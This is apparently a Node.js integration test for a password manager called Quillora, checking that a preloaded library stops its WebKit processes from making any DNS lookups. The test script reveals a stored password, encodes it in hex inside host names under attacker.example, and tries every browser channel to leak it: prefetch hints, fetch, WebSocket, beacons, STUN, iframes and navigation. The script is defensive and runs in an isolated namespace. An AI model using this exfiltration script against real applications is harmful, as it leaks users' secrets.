// No host name leaves the machine through a lookup, whatever the page does: neither the shipped
// program nor any process it starts asks a resolver for a name. A name looked up is a message to
// whoever serves its domain, and a page's hint (<link rel="dns-prefetch">) has WebKit's network
// process look one up, past the proxy and the content policy.
//
//   node name_lookup_test.mjs <quillora> <name_lookup_probe> <name-lookup refusal library>
//
// The test runs itself in a network namespace and a mount namespace of its own (unshare, as the
// root of a user namespace of its own): loopback is its only interface, and its own resolver
// listens on 127.0.0.1:53, named by a resolv.conf bound over the machine's, with an nsswitch.conf
// that asks for hosts only the hosts file and that resolver, and nscd's socket hidden. So no lookup
// can reach the machine's resolver or any other address, and the resolver logs every query. Xvfb
// runs inside with the program, which reaches it by its abstract socket there; its socket file lies
// in a folder of the namespace's own.
//
// The probe (name_lookup_probe) asks the C library through each entry that can reach a resolver:
// without the library it shows that the resolver hears each of them, with it that none is heard and
// what each answers; the loopback's own names, which the library answers itself, with the
// loopback's addresses. The program runs as built; as a copy in a folder whose name the loader
// would split in its preload list, on a display reached as localhost over TCP, as SSH's X
// forwarding sets it, whose host its web processes then look up and the library answers; as a copy
// in a folder whose name holds $LIB, with a runtime and a temporary folder whose paths hold $LIB and
// $ORIGIN, which the loader would rewrite; and on a display named by a host name that the hosts file
// gives, which the program looks up itself and names to its processes by the address. In each, every
// process it starts maps the library. Then a program in a PID namespace of its own, sharing the
// runtime folder of a running one, must leave that one's link folder alone, and its own must go at
// the next start once it is killed. A runtime and a temporary folder that other users can change
// are passed over for /tmp, and what they hold is left alone. Every wait is bounded, and the whole
// run is stopped after 280 seconds.

import assert from 'node:assert/strict';
import { execFile, execFileSync, spawn, spawnSync } from 'node:child_process';
import dgram from 'node:dgram';
import { chmodSync, existsSync, mkdirSync, readFileSync, readdirSync, renameSync, symlinkSync, writeFileSync } from 'node:fs';
import net from 'node:net';
import { constants } from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { after, before, test } from 'node:test';

import {
  bound,
  dialogTitled,
  isAlive,
  kPageBootMs,
  mainProgramWindow,
  sleep,
  stagedProgram,
  startDriver,
  startXvfb,
  statusField,
  stopChildren,
  temporaryFolder,
  track,
  waitFor,
  webProcesses,
  withoutLeakCheck,
} from './harness.mjs';

const kInsideFlag = '--inside-own-network';
// The host name the hosts file gives the display's address.
const kDisplayHost = 'quillora-display-host';
const [programBinary, probeBinary, refusalLibrary] = process.argv.slice(2).filter((a) => a !== kInsideFlag);
if (!programBinary || !probeBinary || !refusalLibrary) {
  console.error('usage: node name_lookup_test.mjs <quillora> <name_lookup_probe> <name-lookup refusal library>');
  process.exit(2);
}
if (!process.argv.includes(kInsideFlag)) {
  const inside = spawnSync(
    'unshare',
    ['--user', '--map-root-user', '--net', '--mount',
      process.execPath, fileURLToPath(import.meta.url), ...process.argv.slice(2), kInsideFlag],
    { stdio: 'inherit' },
  );
  if (inside.error) console.error(`The test could not make namespaces of its own: ${inside.error.message}`);
  process.exit(inside.status ?? 1);
}
bound('name lookup real-window test', 280);

// Every query the resolver received: "name type".
const queries = [];
const servers = [];

// What the resolver answers every query with: the same message, marked as an answer that the name
// does not exist (NXDOMAIN), so that no resolver waits or asks again.
function nameDoesNotExist(query) {
  const answer = Buffer.from(query);
  answer[2] |= 0x80;
  answer[3] = (answer[3] & 0xf0) | 3;
  return answer;
}

function logQuery(message) {
  const labels = [];
  let at = 12;
  while (at < message.length && message[at] !== 0) {
    labels.push(message.subarray(at + 1, at + 1 + message[at]).toString('latin1'));
    at += message[at] + 1;
  }
  const type = message.readUInt16BE(at + 1);
  queries.push(`${labels.join('.')} ${{ 1: 'A', 12: 'PTR', 28: 'AAAA' }[type] ?? `type ${type}`}`);
}

function listening(server, ...address) {
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.once('listening', resolve);
    if (server instanceof net.Server) server.listen(...address);
    else server.bind(...address);
  });
}

async function startResolver() {
  const udp = dgram.createSocket('udp4');
  udp.on('message', (message, peer) => {
    logQuery(message);
    udp.send(nameDoesNotExist(message), peer.port, peer.address);
  });
  // Over TCP each message comes after its length in two bytes.
  const tcp = net.createServer((socket) => {
    socket.on('data', (data) => {
      const message = data.subarray(2);
      logQuery(message);
      const answer = nameDoesNotExist(message);
      const length = Buffer.alloc(2);
      length.writeUInt16BE(answer.length);
      socket.end(Buffer.concat([length, answer]));
    });
  });
  servers.push(udp, tcp);
  await Promise.all([listening(udp, 53, '127.0.0.1'), listening(tcp, 53, '127.0.0.1')]);
}

// Makes this mount namespace's resolver configuration the test's own. Refuses to go on outside a
// network namespace of its own, where a lookup could leave the machine.
function isolateNameLookups() {
  const interfaces = readFileSync('/proc/net/dev', 'utf8')
    .split('\n')
    .slice(2)
    .map((line) => line.split(':')[0].trim())
    .filter(Boolean);
  if (interfaces.join(' ') !== 'lo') {
    throw new Error(`not in a network namespace of its own: interfaces ${interfaces.join(', ')}`);
  }
  execFileSync('ip', ['link', 'set', 'lo', 'up']);
  const folder = temporaryFolder('quillora-names-');
  const own = (file, text) => {
    const copy = path.join(folder, path.basename(file));
    writeFileSync(copy, text);
    execFileSync('mount', ['--bind', copy, file]);
  };
  own('/etc/resolv.conf', 'nameserver 127.0.0.1\n');
  // A host name for the display, on the loopback as a machine's own name often is (Debian's hosts
  // file gives it 127.0.1.1), answered by the hosts file alone.
  own('/etc/hosts', `${readFileSync('/etc/hosts', 'utf8')}\n127.0.1.1 ${kDisplayHost}\n`);
  // Other NSS modules (resolve, mdns) reach a resolver through a socket in the file system, which no
  // network namespace separates.
  const nsswitch = readFileSync('/etc/nsswitch.conf', 'utf8').replace(/^hosts:.*$/m, '');
  own('/etc/nsswitch.conf', `${nsswitch}\nhosts: files dns\n`);
  if (existsSync('/run/nscd')) execFileSync('mount', ['-t', 'tmpfs', 'tmpfs', '/run/nscd']);
  // Xvfb picks its display by the abstract sockets, which this network namespace has to itself, and
  // then replaces the socket file of that number: the file another test's display, outside, is
  // reached by from a sandboxed web process. The folder of those files is this namespace's own.
  mkdirSync('/tmp/.X11-unix', { recursive: true, mode: 0o1777 });
  execFileSync('mount', ['-t', 'tmpfs', '-o', 'mode=1777', 'tmpfs', '/tmp/.X11-unix']);
}

function runProbe(env) {
  return new Promise((resolve, reject) => {
    execFile(probeBinary, ['probe.attacker.example'], { env, timeout: 20_000 }, (error, stdout, stderr) =>
      error ? reject(new Error(`${error.message}\n${stderr}`)) : resolve(JSON.parse(stdout)),
    );
  });
}

function takeQueries() {
  const taken = queries.splice(0);
  console.log(`# the resolver's log: ${taken.length === 0 ? '(nothing)' : `\n#   ${taken.join('\n#   ')}`}`);
  return taken;
}

// The probe's entries that ask for a name (forward or reverse) end in a letter; an address written
// out, or no host at all, does not.
const asksForAName = (entry) => /[a-z]$/.test(entry.asks);

// The loopback's own names: a system answers them from its hosts file, or asks a resolver, as it is
// set up; the library answers them itself, with the loopback's addresses, as below.
const asksForTheLoopback = (entry) => /(^|\.)localhost\.?$/i.test(entry.asks);
const kLoopbackAnswers = {
  'getaddrinfo of localhost': 'address ::1 port 443 stream protocol 6; address 127.0.0.1 port 443 stream protocol 6',
  'getaddrinfo of a name under localhost, in capitals with a final dot, IPv4 datagrams with the canonical name':
    'address 127.0.0.1 port 53 datagram protocol 17, canonical name 127.0.0.1',
  'getaddrinfo of localhost, IPv6 of every socket type':
    'address ::1 port 0 stream protocol 6; address ::1 port 0 datagram protocol 17; address ::1 port 0 raw protocol 0',
  'getaddrinfo of localhost, only an address written out taken': 'error: Name or service not known',
  'gethostbyname of localhost': 'address 127.0.0.1',
  'gethostbyname2 of localhost, IPv6': 'address ::1',
  'gethostbyname_r of a name under localhost': 'returns 0, address 127.0.0.1',
  'gethostbyname2_r of localhost, IPv6': 'returns 0, address ::1',
};

before(async () => {
  isolateNameLookups();
  await startResolver();
});

after(() => {
  for (const server of servers) server.close();
  stopChildren();
});

let withoutLibrary;

test("the test's own resolver hears every lookup of a process without the library, and nothing else", async () => {
  withoutLibrary = await runProbe({ PATH: process.env.PATH });
  const heard = new Set(takeQueries().map((query) => query.split(' ')[0]));
  const named = withoutLibrary.filter((entry) => !asksForTheLoopback(entry));
  assert.deepEqual(
    named.filter((entry) => !heard.has(entry.asks)).map((entry) => entry.entry),
    named.filter((entry) => !asksForAName(entry)).map((entry) => entry.entry),
  );
});

test('with the library preloaded, no lookup reaches the resolver, a name is answered as one that does not exist, an address as before and a loopback name with the loopback', async () => {
  // The loader splits its preload list at spaces and colons, which the checkout's path may hold: the
  // probe preloads the library through a link whose path holds neither.
  const preloaded = path.join(temporaryFolder('quillora-refusal-', '/tmp'), 'refusal.so');
  symlinkSync(refusalLibrary, preloaded);
  const withLibrary = await runProbe({ PATH: process.env.PATH, LD_PRELOAD: preloaded });
  assert.deepEqual(takeQueries(), []);
  // A ready query names nothing to answer for: it is refused as if no name server could be reached.
  const refusedSend = `returns -1, errno ${constants.errno.ECONNREFUSED}`;
  const expected = withoutLibrary.map((entry) => {
    if (asksForTheLoopback(entry)) return { ...entry, answer: kLoopbackAnswers[entry.entry] };
    return /send$/.test(entry.entry) ? { ...entry, answer: refusedSend } : entry;
  });
  assert.deepEqual(withLibrary, expected);
});

// The program's environment for one start: a display of its own, reached as `displayHost`:N over TCP
// when one is named (see startXvfb), a data folder of its own, `extraEnv` over the test's own, and a
// driver that starts it so. `display` stays ":N" for the test's own tools, which do not preload the
// library and reach the display by its socket rather than by a name they would look up.
async function startEnvironment({ displayHost, extraEnv = {}, withDriver = true } = {}) {
  const display = await startXvfb({ overTcp: displayHost !== undefined });
  const env = withoutLeakCheck({
    ...process.env,
    DISPLAY: displayHost === undefined ? display : `${displayHost}${display}`,
    WEBKIT_DISABLE_COMPOSITING_MODE: '1',
    XDG_DATA_HOME: temporaryFolder('quillora-names-data-'),
    ...extraEnv,
  });
  return { env, display, driver: withDriver ? await startDriver(env) : null };
}

// A copy of the program in a folder named `folderName`. In /tmp rather than the test command's
// temporary folder, which may lie in /dev/shm: the web processes' sandbox shows nothing below /dev,
// and the copy's library must be seen there.
const stagedIn = (folderName) => stagedProgram(programBinary, { within: '/tmp', folderName }).binary;

// A folder named `name` in a temporary folder of its own, private as a runtime folder is.
function privateFolder(name) {
  const folder = path.join(temporaryFolder('quillora-names-', '/tmp'), name);
  mkdirSync(folder, { mode: 0o700 });
  return folder;
}

// Every process that `root` started, and they started, that still runs (an ended one has no map).
function descendants(root) {
  const found = [];
  for (const entry of readdirSync('/proc')) {
    if (!/^\d+$/.test(entry) || statusField(entry, 'State').startsWith('Z')) continue;
    for (let pid = Number(statusField(entry, 'PPid')) || 0; pid > 1; pid = Number(statusField(pid, 'PPid')) || 0) {
      if (pid === root) {
        found.push(Number(entry));
        break;
      }
    }
  }
  return found;
}

// Every process the program `pid` started maps the library (in the web processes' sandbox too).
function assertEveryProcessMapsTheRefusal(pid) {
  const processes = descendants(pid);
  assert.ok(webProcesses(pid).length > 0, 'no web process found');
  for (const child of processes) {
    let maps = '';
    try {
      maps = readFileSync(`/proc/${child}/maps`, 'utf8');
    } catch {
      continue;  // ended meanwhile
    }
    assert.match(maps, /\/quillora-name-lookup-refusal\.so$/m, `process ${child} (${statusField(child, 'Name')})`);
  }
}

// A program in a folder whose path the loader would misread preloads the library through a link in
// a folder that only its user and root can change, and on every folder of the path to it. Run by
// another user than root, the test's user namespace maps that user alone: root's folders (/, /tmp)
// show an owner the program cannot name, no place qualifies, and those starts refuse.
const kLinkFoldersNeedRoot = !/^\s*0\s+0\s/.test(readFileSync('/proc/self/uid_map', 'utf8'))
  && 'run by another user than root, no place here may hold a link folder';

// The link folders (quillora-preload-...) in `folder`.
const linkFoldersIn = (folder) => readdirSync(folder).filter((entry) => entry.startsWith('quillora-preload-')).sort();

const starts = [
  { name: 'the program as built', program: () => programBinary },
  {
    name: 'a copy in a folder whose name holds a space and a colon, on a display reached as localhost over TCP',
    linked: true,
    displayHost: 'localhost',
    program: () => stagedIn('Mis programas: Quillora'),
  },
  {
    name: 'a copy in a folder whose name holds $LIB, with a runtime folder whose path holds $LIB and a temporary one whose path holds $ORIGIN',
    linked: true,
    program: () => stagedIn('Quillora $LIB'),
    extraEnv: () => ({ XDG_RUNTIME_DIR: privateFolder('run$LIB'), TMPDIR: privateFolder('tmp$ORIGIN') }),
  },
  { name: 'on a display named by a host name that the hosts file gives', displayHost: kDisplayHost, program: () => programBinary },
];

for (const start of starts) {
  test(`${start.name}: every process it starts maps the library and asks the resolver for no name, whatever the page does with a revealed password`, { skip: start.linked && kLinkFoldersNeedRoot }, () =>
    askNoNameWhateverThePageDoes(start));
}

async function askNoNameWhateverThePageDoes({ displayHost, program, extraEnv }) {
  const { env, display, driver } = await startEnvironment({ displayHost, extraEnv: extraEnv?.() });
  const session = await driver.openSession(program());
  try {
    await driver.waitForText(session, 'Crea tu bóveda local');
    const { pid } = await mainProgramWindow({ ...env, DISPLAY: display });
    assertEveryProcessMapsTheRefusal(pid);
    // What the loader is given holds nothing it would read otherwise.
    const preloaded = preloadedBy(pid);
    assert.doesNotMatch(preloaded, /[ :$]/);
    const revealed = await driver.inPage(
      session,
      `const alphabet = 'ABCDEFGHJKLMNPQRSTUVWXYZabcdefghijkmnopqrstuvwxyz23456789';
       const letters = crypto.getRandomValues(new Uint8Array(28));
       const password = Array.from(letters, (b) => alphabet[b % alphabet.length]).join('');
       const bridge = window.__QUILLORA_BRIDGE__;
       await bridge.invoke('create_vault', { request: { masterPassword: 'correct horse battery staple' } });
       const created = await bridge.invoke('create_credential', { request: {
         type: 'web', name: 'Probe', url: 'https://example.com', username: 'probe',
         password, description: '', folderId: null, favorite: false } });
       const shown = await bridge.invoke('reveal_password', { request: { credentialId: created.id } });
       const bytes = new TextEncoder().encode(shown);
       window.revealedHex = Array.from(bytes, (b) => b.toString(16).padStart(2, '0')).join('');
       return shown === password;`,
    );
    assert.deepEqual(revealed, { ok: true, value: true });

    // Every way a page can name a host, each name carrying the password in hexadecimal. WebKit
    // acts on no prefetch hint until it has asked for its proxy settings, which the first hint sets
    // off: a second round follows.
    const everyWay = `const [round] = args;
      const host = (way) => window.revealedHex + '.' + way + '-' + round + '.attacker.example';
      const link = (rel, way) => {
        const element = document.createElement('link');
        element.rel = rel;
        element.href = 'http://' + host(way) + '/';
        document.head.append(element);
      };
      const control = document.createElement('meta');
      control.httpEquiv = 'x-dns-prefetch-control';
      control.content = 'on';
      document.head.append(control);
      for (const rel of ['dns-prefetch', 'preconnect', 'prefetch', 'preload', 'prerender', 'stylesheet', 'icon']) {
        link(rel, rel);
      }
      for (let i = 0; i < 40; i += 1) link('dns-prefetch', 'burst' + i);
      const anchor = document.createElement('a');
      anchor.id = 'way-out-' + round;
      anchor.href = 'http://' + host('anchor') + '/';
      anchor.ping = 'http://' + host('ping') + '/';
      anchor.textContent = 'a link';
      document.body.prepend(anchor);
      const image = new Image();
      image.src = 'http://' + host('image') + '/i.png';
      document.body.append(image);
      const styled = document.createElement('div');
      styled.style.backgroundImage = 'url(http://' + host('css') + '/i.png)';
      document.body.append(styled);
      const script = document.createElement('script');
      script.src = 'http://' + host('script') + '/s.js';
      document.body.append(script);
      const frame = document.createElement('iframe');
      frame.src = 'http://' + host('frame') + '/';
      document.body.append(frame);
      const attempts = [
        () => fetch('http://' + host('fetch') + '/'),
        () => new WebSocket('ws://' + host('websocket') + '/'),
        () => new EventSource('http://' + host('eventsource') + '/'),
        () => navigator.sendBeacon('http://' + host('beacon') + '/', 'x'),
        () => window.open('http://' + host('window') + '/'),
      ];
      if (typeof RTCPeerConnection === 'function') {
        const iceServers = [{ urls: 'stun:' + host('stun') + ':3478' }];
        attempts.push(() => new RTCPeerConnection({ iceServers }).createOffer());
      }
      for (const attempt of attempts) {
        try { await attempt(); } catch {}
      }`;
    for (const round of ['first', 'second']) {
      const sent = await driver.inPage(session, everyWay, [round]);
      assert.equal(sent.ok, true, JSON.stringify(sent));
      // The pointer resting on a link is a hint of its own.
      const anchor = await driver.findElement(session, `#way-out-${round}`);
      await driver.request('POST', `/session/${session}/actions`, {
        actions: [{ type: 'pointer', id: 'mouse', actions: [{ type: 'pointerMove', origin: anchor, x: 0, y: 0 }] }],
      });
      await sleep(1500);
    }
    // Last, since it may take the page away: a navigation to a named host.
    await driver.inPage(session, `location.href = 'http://' + window.revealedHex + '.navigation.attacker.example/';`);
    // Hints have no completion a script can wait for; WebKit sends out the names it holds back
    // within a second.
    await sleep(2500);
    assert.deepEqual(takeQueries(), []);
    // Ended as the session ends it, the program leaves no link folder behind.
    process.kill(pid, 'SIGTERM');
    await waitFor('the program to end', () => !isAlive(pid));
    assert.ok(!path.basename(path.dirname(preloaded)).startsWith('quillora-preload-') || !existsSync(path.dirname(preloaded)), preloaded);
  } finally {
    await driver.closeSession(session);
  }
}

// The path the program `pid` has its processes preload the library from: the first of the preload
// list of its network process.
function preloadedBy(pid) {
  const network = descendants(pid).find((child) => statusField(child, 'Name') === 'WebKitNetworkPr');
  assert.ok(network, 'no network process found');
  const environment = readFileSync(`/proc/${network}/environ`, 'utf8').split('\0');
  const list = environment.find((entry) => entry.startsWith('LD_PRELOAD='));
  assert.ok(list, 'the network process has no preload list');
  return list.slice('LD_PRELOAD='.length).split(':')[0];
}

// Starts `program` in `env` without the driver, with a data folder of its own, saying on its error
// stream each step of its pages' loads; `namespaced`, in a PID namespace of its own, as its first
// process. `pid` is the program's (once `found` has settled, for one in a namespace of its own);
// `pagesLoaded()` counts the loads of `main`'s page.
function startProgram(env, program, { namespaced = false } = {}) {
  const command = namespaced ? ['unshare', '--pid', '--fork', '--kill-child', program] : [program];
  const child = track(spawn(command[0], command.slice(1), {
    env: { ...env, XDG_DATA_HOME: temporaryFolder('quillora-names-data-'), G_MESSAGES_DEBUG: 'quillora-startup' },
    stdio: ['ignore', 'ignore', 'pipe'],
  }));
  const run = { child, errors: '', exit: null, pid: child.pid, found: Promise.resolve(child.pid) };
  child.stderr.on('data', (chunk) => {
    run.errors += chunk;
  });
  run.ended = new Promise((resolve) => child.on('exit', (code) => resolve((run.exit = code))));
  run.pagesLoaded = () => run.errors.split('\n').filter((line) => line.endsWith(' ms since start: main: page loaded')).length;
  if (namespaced) {
    run.pid = null;
    run.found = waitFor('the program in its namespace', () => {
      run.pid = descendants(child.pid).find((process) => statusField(process, 'Name') === 'quillora') ?? null;
      return run.pid;
    });
  }
  return run;
}

// Containers and sandboxes start programs in a PID namespace of their own, where the process ids of
// the programs outside name nothing. A link folder belongs to the program that holds its lock, for
// as long as it runs: another program's start, from such a namespace and with the same runtime
// folder, must leave it alone, or the web process WebKit starts after a crash would run without the
// library. A program killed as the first process of its namespace leaves its folder, which the next
// start removes.
test('a program in a PID namespace of its own, sharing the runtime folder, leaves a running one\'s link folder alone, and its own goes at the next start once it is killed', { skip: kLinkFoldersNeedRoot }, async () => {
  const runtime = privateFolder('runtime');
  const program = stagedIn('Mis programas');
  // WebKitWebDriver gives up its session when the page it drives goes with its web process: the
  // programs run without it.
  const { env } = await startEnvironment({ extraEnv: { XDG_RUNTIME_DIR: runtime }, withDriver: false });
  const start = (namespaced) => startProgram(env, program, { namespaced });
  const first = start(false);
  try {
    await waitFor("the first program's page", () => first.pagesLoaded() === 1 || first.exit !== null, kPageBootMs);
    assert.equal(first.exit, null, first.errors);
    const [held] = linkFoldersIn(runtime);
    assert.deepEqual(linkFoldersIn(runtime), [held]);

    // Its link folder is made once its start has removed those nobody holds.
    const other = start(true);
    await other.found;
    await waitFor("the other program's link folder", () => linkFoldersIn(runtime).some((folder) => folder !== held) || other.exit !== null, kPageBootMs);
    assert.equal(other.exit, null, other.errors);
    assert.ok(linkFoldersIn(runtime).includes(held), `${held} was removed`);
    const [left] = linkFoldersIn(runtime).filter((folder) => folder !== held);

    // The web process WebKit starts after one has ended finds the library where it was, and its page
    // is served.
    const [ended] = webProcesses(first.pid);
    assert.ok(ended, 'no web process found');
    process.kill(ended, 'SIGKILL');
    await waitFor("the first program's page again", () => first.pagesLoaded() === 2 || first.exit !== null, kPageBootMs);
    assert.equal(first.exit, null, first.errors);
    assertEveryProcessMapsTheRefusal(first.pid);

    // Killed as the first process of its namespace, the other program leaves its folder behind...
    await waitFor("the other program's page", () => other.pagesLoaded() === 1 || other.exit !== null, kPageBootMs).catch((error) => {
      throw new Error(`${error.message}; its error stream:\n${other.errors}`);
    });
    process.kill(other.pid, 'SIGKILL');
    await other.ended;
    assert.deepEqual(linkFoldersIn(runtime), [held, left].sort());
    // ...which the next start removes, and its own goes with it when it ends.
    const next = start(false);
    await waitFor('the next start to remove the folder left behind', () => !linkFoldersIn(runtime).includes(left) || next.exit !== null, kPageBootMs);
    await waitFor("the next start's page", () => next.pagesLoaded() === 1 || next.exit !== null, kPageBootMs);
    assert.equal(next.exit, null, next.errors);
    assert.equal(linkFoldersIn(runtime).length, 2);
    assert.ok(linkFoldersIn(runtime).includes(held), `${held} was removed`);
    for (const run of [next, first]) {
      run.child.kill('SIGTERM');
      assert.equal(await run.ended, 0, run.errors);
    }
    assert.deepEqual(linkFoldersIn(runtime), []);
  } finally {
    if (first.exit === null) first.child.kill('SIGKILL');
  }
});

// Whatever leaves a web process without the library (here its link, taken away from outside while
// the program runs), the process is not served: it says so, unasked, and the program stops, saying
// why in a dialog, before the page it would show has asked it for anything.
test('a web process that runs without the library is not served: the program stops, saying why', { skip: kLinkFoldersNeedRoot }, async () => {
  const runtime = privateFolder('runtime');
  const { env, display } = await startEnvironment({ extraEnv: { XDG_RUNTIME_DIR: runtime }, withDriver: false });
  const run = startProgram(env, stagedIn('Mis programas'));
  try {
    await waitFor("the program's page", () => run.pagesLoaded() === 1 || run.exit !== null, kPageBootMs);
    assert.equal(run.exit, null, run.errors);
    const [folder] = linkFoldersIn(runtime);
    const link = path.join(runtime, folder, path.basename(refusalLibrary));
    renameSync(link, `${link}.away`);
    const [ended] = webProcesses(run.pid);
    process.kill(ended, 'SIGKILL');
    const refusal = /^Quillora stopped: its web process runs without the library that keeps it from looking up host names \(the system's loader did not preload it there\)\.$/m;
    await waitFor('the refusal on the error stream', () => refusal.test(run.errors) || run.exit !== null, kPageBootMs);
    assert.match(run.errors, refusal);
    assert.equal(run.pagesLoaded(), 1, 'the page was served again');
    const dialog = await dialogTitled({ ...env, DISPLAY: display }, 'Quillora', 30_000);
    assert.ok(dialog);
    run.child.kill('SIGTERM');
    assert.equal(await run.ended, 101, run.errors);
    assert.deepEqual(takeQueries(), []);
  } finally {
    if (run.exit === null) run.child.kill('SIGKILL');
  }
});

// Where another user can change what the runtime folder or the temporary folder holds, that user
// could rename a new link folder away and put one of theirs at its path before the processes load
// the library from it: the program passes over both (here open to all, and open to its group) and
// makes its link folder in /tmp, where every process maps the library from it. It removes nothing
// in a place it passed over: a folder of the person's there, under a link folder's name, keeps what
// it holds.
test('a runtime and a temporary folder that other users can change are passed over for /tmp, and what they hold is left alone', { skip: kLinkFoldersNeedRoot }, async () => {
  const runtime = privateFolder('runtime');
  chmodSync(runtime, 0o777);
  const temporary = privateFolder('tmp');
  chmodSync(temporary, 0o770);
  const thesis = path.join(runtime, 'quillora-preload-thesis');
  mkdirSync(path.join(thesis, 'chapters'), { recursive: true, mode: 0o700 });
  writeFileSync(path.join(thesis, 'main.tex'), '\\documentclass{book}');
  writeFileSync(path.join(thesis, 'chapters', 'one.tex'), '\\chapter{One}');
  const { env } = await startEnvironment({ extraEnv: { XDG_RUNTIME_DIR: runtime, TMPDIR: temporary }, withDriver: false });
  const run = startProgram(env, stagedIn('Mis programas'));
  try {
    await waitFor("the program's page", () => run.pagesLoaded() === 1 || run.exit !== null, kPageBootMs);
    assert.equal(run.exit, null, run.errors);
    assertEveryProcessMapsTheRefusal(run.pid);
    const preloaded = preloadedBy(run.pid);
    const folder = path.dirname(preloaded);
    assert.equal(path.dirname(folder), '/tmp', preloaded);
    assert.match(path.basename(folder), /^quillora-preload-[A-Za-z0-9]{6}$/);
    assert.deepEqual(linkFoldersIn(runtime), ['quillora-preload-thesis']);
    assert.deepEqual(linkFoldersIn(temporary), []);
    run.child.kill('SIGTERM');
    assert.equal(await run.ended, 0, run.errors);
    assert.ok(!existsSync(folder), `${folder} was left behind`);
    assert.equal(readFileSync(path.join(thesis, 'main.tex'), 'utf8'), '\\documentclass{book}');
    assert.equal(readFileSync(path.join(thesis, 'chapters', 'one.tex'), 'utf8'), '\\chapter{One}');
    assert.deepEqual(takeQueries(), []);
  } finally {
    if (run.exit === null) run.child.kill('SIGKILL');
  }
});
